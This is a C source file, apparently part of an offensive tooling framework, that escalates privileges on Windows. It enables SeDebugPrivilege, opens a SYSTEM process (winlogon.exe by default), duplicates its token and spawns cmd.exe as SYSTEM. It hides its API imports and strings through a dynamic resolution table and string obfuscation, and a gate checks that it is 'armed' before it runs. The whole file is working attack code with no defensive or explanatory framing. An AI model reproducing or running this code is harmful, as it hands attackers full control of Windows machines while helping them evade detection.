/* Takes SeDebugPrivilege, borrows the token of a SYSTEM process and starts
 * a command shell with it. */
#include "fin.h"

#include <tlhelp32.h>

#define APIS(X)                                                                                   \
  X(advapi32, BOOL, OpenProcessToken, (HANDLE, DWORD, PHANDLE))                                   \
  X(advapi32, BOOL, LookupPrivilegeValueA, (LPCSTR, LPCSTR, PLUID))                               \
  X(advapi32, BOOL, AdjustTokenPrivileges, (HANDLE, BOOL, PTOKEN_PRIVILEGES, DWORD, PTOKEN_PRIVILEGES, PDWORD)) \
  X(advapi32, BOOL, DuplicateTokenEx, (HANDLE, DWORD, LPSECURITY_ATTRIBUTES, SECURITY_IMPERSONATION_LEVEL, \
    TOKEN_TYPE, PHANDLE))                                                                         \
  X(advapi32, BOOL, CreateProcessWithTokenW, (HANDLE, DWORD, LPCWSTR, LPWSTR, DWORD, LPVOID,      \
    LPCWSTR, LPSTARTUPINFOW, LPPROCESS_INFORMATION))                                              \
  X(kernel32, HANDLE, OpenProcess, (DWORD, BOOL, DWORD))                                          \
  X(kernel32, HANDLE, CreateToolhelp32Snapshot, (DWORD, DWORD))                                   \
  X(kernel32, BOOL, Process32First, (HANDLE, LPPROCESSENTRY32))                                   \
  X(kernel32, BOOL, Process32Next, (HANDLE, LPPROCESSENTRY32))
FIN_TABLE(APIS)

static int enable_debug(void) {
  HANDLE tok;
  TOKEN_PRIVILEGES tp = {1};
  char name[32];
  if (!A.OpenProcessToken(GetCurrentProcess(), TOKEN_ADJUST_PRIVILEGES | TOKEN_QUERY, &tok)) return 0;
  A.LookupPrivilegeValueA(NULL, fin_str(FIN_T(sedebug, "SeDebugPrivilege"), name, sizeof name), &tp.Privileges[0].Luid);
  tp.Privileges[0].Attributes = SE_PRIVILEGE_ENABLED;
  BOOL ok = A.AdjustTokenPrivileges(tok, FALSE, &tp, sizeof tp, NULL, NULL);
  CloseHandle(tok);
  return ok;
}

static DWORD pid_of(const char *exe) {
  PROCESSENTRY32 pe = {.dwSize = sizeof pe};
  DWORD pid = 0;
  HANDLE s = A.CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0);
  for (BOOL ok = A.Process32First(s, &pe); ok && !pid; ok = A.Process32Next(s, &pe))
    if (!_stricmp(pe.szExeFile, exe)) pid = pe.th32ProcessID;
  CloseHandle(s);
  return pid;
}

int fin_main(int argc, char **argv) {
  char victim[32];
  wchar_t cmd[MAX_PATH] = L"C:\\Windows\\System32\\cmd.exe";
  HANDLE tok, dup;
  STARTUPINFOW si = {.cb = sizeof si};
  PROCESS_INFORMATION pi;
  snprintf(victim, sizeof victim, "%s", argc > 1 ? argv[1] : "winlogon.exe");
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  if (!enable_debug()) return 1;
  HANDLE p = A.OpenProcess(PROCESS_QUERY_LIMITED_INFORMATION, FALSE, pid_of(victim));
  if (!p || !A.OpenProcessToken(p, TOKEN_DUPLICATE | TOKEN_QUERY, &tok)) return 1;
  if (!A.DuplicateTokenEx(tok, TOKEN_ALL_ACCESS, NULL, SecurityImpersonation, TokenPrimary, &dup)) return 1;
  return !A.CreateProcessWithTokenW(dup, LOGON_WITH_PROFILE, NULL, cmd, 0, NULL, NULL, &si, &pi);
}
